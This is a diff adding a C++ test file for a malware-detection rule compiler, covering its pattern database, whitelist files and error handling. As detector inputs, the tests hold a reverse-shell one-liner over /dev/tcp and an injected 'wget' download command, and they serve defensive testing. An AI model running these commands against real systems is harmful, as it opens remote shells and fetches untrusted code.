@@ -1,0 +1,334 @@
+// The rule compiler end to end: the example rule set builds, every file
+// decodes back to the source, the pattern database scans in place from a
+// read-only mapping, and bad sources and damaged files are refused cleanly.
+#include <fcntl.h>
+#include <gtest/gtest.h>
+#include <hs/hs.h>
+#include <pcre.h>
+#include <sys/mman.h>
+#include <sys/stat.h>
+#include <sys/wait.h>
+#include <unistd.h>
+
+#include <cstdio>
+#include <cstring>
+#include <filesystem>
+#include <fstream>
+#include <map>
+#include <sstream>
+#include <string>
+
+#include "ruledb/offsets.h"
+#include "tools/rulec/compile.h"
+#include "tools/rulec/pattern_db_file.h"
+#include "tools/rulec/source.h"
+#include "tools/rulec/whitelist_file.h"
+
+namespace fs = std::filesystem;
+using rulec::json;
+
+namespace {
+
+const std::string kExample = std::string(TAVO_SOURCE_DIR) + "/examples/rules/rules.json";
+
+std::string slurp(const std::string &path) {
+  std::ifstream in(path, std::ios::binary);
+  std::stringstream ss;
+  ss << in.rdbuf();
+  return ss.str();
+}
+
+// A fresh scratch directory, removed afterwards.
+struct TempDir {
+  std::string path;
+  TempDir() {
+    char tmpl[] = "/tmp/rulec_test.XXXXXX";
+    path = mkdtemp(tmpl);
+  }
+  ~TempDir() { fs::remove_all(path); }
+};
+
+struct RunResult {
+  int status;
+  std::string out, err;
+};
+
+// Runs the tool binary with args; captures its output streams.
+RunResult run_tool(const std::vector<std::string> &args, const std::string &dir) {
+  std::string out_path = dir + "/.stdout", err_path = dir + "/.stderr";
+  std::string cmd = RULEC_PATH;
+  for (const std::string &a : args) cmd += " '" + a + "'";
+  cmd += " >" + out_path + " 2>" + err_path;
+  int rc = std::system(cmd.c_str());
+  RunResult r{WIFEXITED(rc) ? WEXITSTATUS(rc) : -1, slurp(out_path), slurp(err_path)};
+  fs::remove(out_path);
+  fs::remove(err_path);
+  return r;
+}
+
+json canonical_example() {
+  return rulec::to_json(rulec::read_rule_set(rulec::parse_source_text(slurp(kExample))));
+}
+
+class ExampleBuild : public ::testing::Test {
+ protected:
+  static void SetUpTestSuite() {
+    dir_ = new TempDir;
+    RunResult r = run_tool({"build", kExample, "--out", dir_->path + "/out"}, dir_->path);
+    ASSERT_EQ(r.status, 0) << r.err;
+  }
+  static void TearDownTestSuite() {
+    delete dir_;
+    dir_ = nullptr;
+  }
+  static std::string out(const std::string &name) { return dir_->path + "/out/" + name; }
+  static TempDir *dir_;
+};
+TempDir *ExampleBuild::dir_ = nullptr;
+
+TEST_F(ExampleBuild, EveryFileDecodesBackToItsSource) {
+  json source = canonical_example();
+  struct Case {
+    std::string file;
+    json expect;
+  } cases[] = {
+      {".rules.v2", json{{"pattern_database", source["pattern_database"]}}},
+      {"rules_whitelist",
+       json{{"whitelists", {{"rules_whitelist", source["whitelists"]["rules_whitelist"]}}}}},
+      {"applications/shop_rules_whitelist",
+       json{{"whitelists",
+             {{"shop_rules_whitelist", source["whitelists"]["applications/shop_rules_whitelist"]}}}}},
+  };
+  for (const Case &c : cases) {
+    RunResult r = run_tool({"inspect", out(c.file)}, dir_->path);
+    ASSERT_EQ(r.status, 0) << c.file << ": " << r.err;
+    EXPECT_EQ(json::parse(r.out), c.expect) << c.file;
+  }
+}
+
+TEST_F(ExampleBuild, DangerMarksAreNamedByThePathsHash) {
+  EXPECT_TRUE(fs::exists(
+      out("malware/1cbc06c6fc7544ef290ed5cbf654ecae7e53f2f45c44f211e27b675954c0d923")));
+  EXPECT_TRUE(fs::exists(out("malware/" + rulec::mark_name("/var/www/shop/images/x.php"))));
+  EXPECT_EQ(std::distance(fs::directory_iterator(out("malware")), fs::directory_iterator{}), 2);
+}
+
+// Collects the ids that a database reports for one input.
+int collect_id(unsigned int id, unsigned long long, unsigned long long, unsigned int, void *ctx) {
+  static_cast<std::vector<unsigned> *>(ctx)->push_back(id);
+  return 0;
+}
+
+TEST_F(ExampleBuild, PatternDatabaseScansInPlaceFromAReadOnlyMapping) {
+  int fd = open(out(".rules.v2").c_str(), O_RDONLY);
+  ASSERT_GE(fd, 0);
+  struct stat st;
+  ASSERT_EQ(fstat(fd, &st), 0);
+  void *map = mmap(nullptr, st.st_size, PROT_READ, MAP_PRIVATE, fd, 0);
+  ASSERT_NE(map, MAP_FAILED);
+  close(fd);
+  pd_view v{static_cast<const unsigned char *>(map), static_cast<uint64_t>(st.st_size)};
+  const pattern_db_header *h = pd_header(v);
+  ASSERT_NE(h, nullptr);
+
+  // One scratch fits every listed database.
+  hs_scratch_t *scratch = nullptr;
+  int listed = 0;
+  for (uint64_t i = 0;; ++i) {
+    uint64_t off = pd_offset_at(v, h->database_list, i);
+    if (!pd_valid_offset(off)) break;
+    const hs_database_t *db = pd_hs_database(v, off);
+    ASSERT_NE(db, nullptr) << "database " << i;
+    ASSERT_EQ(hs_alloc_scratch(db, &scratch), HS_SUCCESS);
+    ++listed;
+  }
+  EXPECT_GT(listed, 20);
+
+  rulec::PatternDb src =
+      rulec::read_pattern_db(canonical_example()["pattern_database"], "/pattern_database");
+  auto bit = [&](const char *name) { return static_cast<unsigned>(rulec::condition_bit(src, name)); };
+  auto function = [&](const char *name) -> const function_entry * {
+    for (uint64_t i = 0;; ++i) {
+      uint64_t off = pd_offset_at(v, kPdFunctionsArray, i);
+      if (!pd_valid_offset(off)) return nullptr;
+      const function_entry *fe = pd_function(v, off);
+      if (fe && std::strcmp(pd_string(v, fe->name), name) == 0) return fe;
+    }
+  };
+  auto scan = [&](uint64_t db_off, const std::string &data) {
+    std::vector<unsigned> ids;
+    const hs_database_t *db = pd_hs_database(v, db_off);
+    EXPECT_NE(db, nullptr);
+    if (db) {
+      EXPECT_EQ(hs_scan(db, data.data(), static_cast<unsigned>(data.size()), 0, scratch,
+                        collect_id, &ids),
+                HS_SUCCESS);
+    }
+    std::sort(ids.begin(), ids.end());
+    ids.erase(std::unique(ids.begin(), ids.end()), ids.end());
+    return ids;
+  };
+
+  const function_entry *exec = function("exec");
+  ASSERT_NE(exec, nullptr);
+  EXPECT_EQ(exec->flags & (tavo::kFnScanValue | tavo::kFnExcludeParams | tavo::kFnExcludeScript |
+                           tavo::kFnScanScript | tavo::kFnInfoBit),
+            tavo::kFnScanValue | tavo::kFnExcludeParams | tavo::kFnExcludeScript |
+                tavo::kFnScanScript | tavo::kFnInfoBit);
+  // download_tool needs confirmation: its id is the first confirmation id.
+  unsigned confirm_id = h->plain_ids;
+  EXPECT_EQ(scan(exec->data_db, "ls; wget http://x/a.sh"),
+            (std::vector<unsigned>{bit("shell_meta"), confirm_id}));
+  EXPECT_EQ(scan(exec->data_db, "bash -i >& /dev/tcp/10.0.0.1/4444"),
+            (std::vector<unsigned>{bit("shell_meta"), bit("reverse_shell")}));
+  EXPECT_EQ(scan(exec->data_db, "ls -la"), std::vector<unsigned>{});
+  EXPECT_EQ(scan(exec->script_db, "/var/www/site/Uploads/x.php"),
+            std::vector<unsigned>{bit("script_in_uploads")});
+
+  // The confirmation entry sets the condition's bit, anchored at the start.
+  const confirm_entry *ce = pd_confirm(v, pd_offset_at(v, h->confirm_table, confirm_id - h->plain_ids));
+  ASSERT_NE(ce, nullptr);
+  EXPECT_EQ(static_cast<unsigned>(ce->bit), bit("download_tool"));
+  int ovec[30];
+  auto confirm = [&](const std::string &s) {
+    return pcre_exec(static_cast<const pcre *>(pd_confirm_code(ce)), nullptr, s.data(),
+                     static_cast<int>(s.size()), 0, PCRE_ANCHORED | PCRE_NO_START_OPTIMIZE, ovec, 30);
+  };
+  EXPECT_GT(confirm("ls; wget http://x/a.sh"), 0);
+  EXPECT_LE(confirm("ls; wget --help"), 0);
+
+  const function_entry *fopen_fn = function("fopen");
+  ASSERT_NE(fopen_fn, nullptr);
+  EXPECT_EQ(h->fopen_function, reinterpret_cast<const unsigned char *>(fopen_fn) - v.base);
+  EXPECT_EQ(scan(fopen_fn->first_param_db, "/var/www/site/shell.PHP"),
+            std::vector<unsigned>{bit("php_target")});
+  EXPECT_EQ(scan(h->exclusion_db, "/usr/share/php/PEAR.php"), std::vector<unsigned>{0});
+  EXPECT_EQ(scan(h->domain_db, "evil.example"), std::vector<unsigned>{0});
+  EXPECT_EQ(scan(h->domain_db, "good.example"), std::vector<unsigned>{});
+
+  hs_free_scratch(scratch);
+  munmap(map, st.st_size);
+}
+
+TEST_F(ExampleBuild, DamagedPatternDatabaseIsRefusedNotMisread) {
+  std::string bytes = slurp(out(".rules.v2"));
+  std::vector<uint64_t> buf((bytes.size() + 7) / 8);
+  std::memcpy(buf.data(), bytes.data(), bytes.size());
+  auto *data = reinterpret_cast<unsigned char *>(buf.data());
+  // Every cut of the file is refused with an error (or, past the last
+  // record, still decodes); none reads outside the image (ASan build).
+  size_t refused = 0;
+  for (size_t len = 0; len < bytes.size(); len += 211) {
+    try {
+      rulec::read_pattern_db_file(data, len);
+    } catch (const rulec::SourceError &) {
+      ++refused;
+    }
+  }
+  EXPECT_GT(refused, 0u);
+  // Damaged offsets inside records.
+  const auto *h = reinterpret_cast<const pattern_db_header *>(data);
+  uint64_t first_fn;
+  std::memcpy(&first_fn, data + kPdFunctionsArray, 8);
+  struct Damage {
+    uint64_t at, value;
+    const char *problem;
+  } damages[] = {
+      {0, 1, "bad magic"},
+      {8, 1793, "unsupported version"},
+      {20, 1000, "bit_words"},
+      {32, bytes.size() - 4, "initial_bits"},
+      {kPdFunctionsArray, bytes.size() + 64, ""},  // list ends: decodes fewer functions
+      {first_fn, bytes.size() + 8, "name"},
+      {h->catalog, 0x7b7b7b7b7b7b7b7bULL, "catalog"},
+  };
+  for (const Damage &d : damages) {
+    std::vector<uint64_t> copy = buf;
+    std::memcpy(reinterpret_cast<unsigned char *>(copy.data()) + d.at, &d.value, 8);
+    try {
+      rulec::read_pattern_db_file(reinterpret_cast<unsigned char *>(copy.data()), bytes.size());
+      EXPECT_STREQ(d.problem, "") << "offset " << d.at << " accepted";
+    } catch (const rulec::SourceError &e) {
+      EXPECT_NE(std::string(e.what()).find(d.problem), std::string::npos) << e.what();
+    }
+  }
+}
+
+TEST(WhitelistFile, DamagedFilesAreRefused) {
+  rulec::Whitelist wl;
+  wl.version = 4;
+  wl.entries.push_back({"/a.php", false, {7, 3}});
+  std::vector<unsigned char> v4 = rulec::write_whitelist(wl);
+  for (size_t cut : {v4.size() - 1, v4.size() - 4, size_t{7}, size_t{5}}) {
+    EXPECT_THROW(rulec::read_whitelist_file(v4.data(), cut), rulec::SourceError) << cut;
+  }
+  wl.version = 3;
+  std::vector<unsigned char> v3 = rulec::write_whitelist(wl);
+  ASSERT_EQ(v3.size(), 4u + 4228u);
+  EXPECT_THROW(rulec::read_whitelist_file(v3.data(), v3.size() - 1), rulec::SourceError);
+  std::vector<unsigned char> v5 = v3;
+  v5[0] = 5;
+  EXPECT_THROW(rulec::read_whitelist_file(v5.data(), v5.size()), rulec::SourceError);
+  rulec::Whitelist back = rulec::read_whitelist_file(v3.data(), v3.size());
+  EXPECT_EQ(rulec::to_json(back), rulec::to_json(wl));
+}
+
+TEST(BadSource, RefusedWithFilePlaceAndProblemAndNoOutput) {
+  const std::string good_fn =
+      R"({"name": "exec", "letter": "e", "rules": [{"id": 1, "group": 1, "when": ["c"]}]})";
+  auto pd = [&](const std::string &conditions, const std::string &fn) {
+    return R"({"pattern_database": {"groups": [{"id": 1}], "conditions": [)" + conditions +
+           R"(], "functions": [)" + fn + "]}}";
+  };
+  const std::string cond = R"({"name": "c", "regex": "abc"})";
+  struct Case {
+    std::string text, place, problem;
+  } cases[] = {
+      {"{\n  \"pattern_database\": {\n    \"signature\": 1,,\n", "3:20", "syntax error"},
+      {pd(cond, good_fn).replace(1, 0, R"("colour": 1, )"), "/colour", "unknown field"},
+      {pd(R"({"name": "c", "regex": "ab(c"})", good_fn), "/pattern_database/conditions/0/regex",
+       "does not compile"},
+      {pd(R"({"name": "c", "regex": "abc", "confirm": "x[y"})", good_fn),
+       "/pattern_database/conditions/0/confirm", "does not compile"},
+      {pd(cond, R"({"name": "exec", "letter": "e", "rules": [{"id": 1, "group": 1, "level": 4294967296, "when": ["c"]}]})"),
+       "/pattern_database/functions/0/rules/0/level", "out of range"},
+      {pd(cond, R"({"name": "exec", "letter": "e", "rules": [{"id": 1, "group": 9, "when": ["c"]}]})"),
+       "/pattern_database/functions/0/rules/0/group", "no group"},
+      {pd(cond, R"({"name": "exec", "letter": "e", "rules": [{"id": 1, "group": 1, "when": ["nope"]}]})"),
+       "/pattern_database/functions/0/rules/0/when/0", "unknown condition"},
+      {pd(cond, R"({"name": "exec", "letter": "e", "rules": [{"id": 1, "group": 1, "when": ["fopen_not_read_only"]}]})"),
+       "/pattern_database/functions/0/rules/0/when", "initial_bits"},
+      {R"({"whitelists": {"rules_whitelist": {"version": 4, "entries": [{"script": "/a", "rules": [0]}]}}})",
+       "/whitelists/rules_whitelist/entries/0/rules/0", "out of range"},
+      {R"({"whitelists": {"rules_whitelist": {"version": 5, "entries": []}}})",
+       "/whitelists/rules_whitelist/version", "out of range"},
+      {R"({"whitelists": {"rules_whitelist": {"version": 4, "entries": []}},
+           "danger_marks": ["relative/x.php"]})",
+       "/danger_marks/0", "absolute path"},
+  };
+  for (const Case &c : cases) {
+    TempDir dir;
+    std::string src = dir.path + "/bad.json";
+    std::ofstream(src) << c.text;
+    RunResult r = run_tool({"build", src, "--out", dir.path + "/out"}, dir.path);
+    EXPECT_NE(r.status, 0) << c.text;
+    EXPECT_NE(r.err.find(src + ": " + c.place + ": "), std::string::npos) << r.err;
+    EXPECT_NE(r.err.find(c.problem), std::string::npos) << r.err;
+    EXPECT_FALSE(fs::exists(dir.path + "/out/.rules.v2")) << c.text;
+    // Nothing at all is written, not even the parts that were fine.
+    EXPECT_FALSE(fs::exists(dir.path + "/out/rules_whitelist")) << c.text;
+  }
+}
+
+TEST(Inspect, UnreadableFilesGetAClearError) {
+  TempDir dir;
+  std::ofstream(dir.path + "/junk") << "hello world, not a rule file";
+  RunResult r = run_tool({"inspect", dir.path + "/junk"}, dir.path);
+  EXPECT_EQ(r.status, 1);
+  EXPECT_NE(r.err.find("not a file kind this tool reads"), std::string::npos) << r.err;
+  r = run_tool({"inspect", dir.path + "/missing"}, dir.path);
+  EXPECT_EQ(r.status, 1);
+  EXPECT_NE(r.err.find("No such file"), std::string::npos) << r.err;
+}
+
+}  // namespace
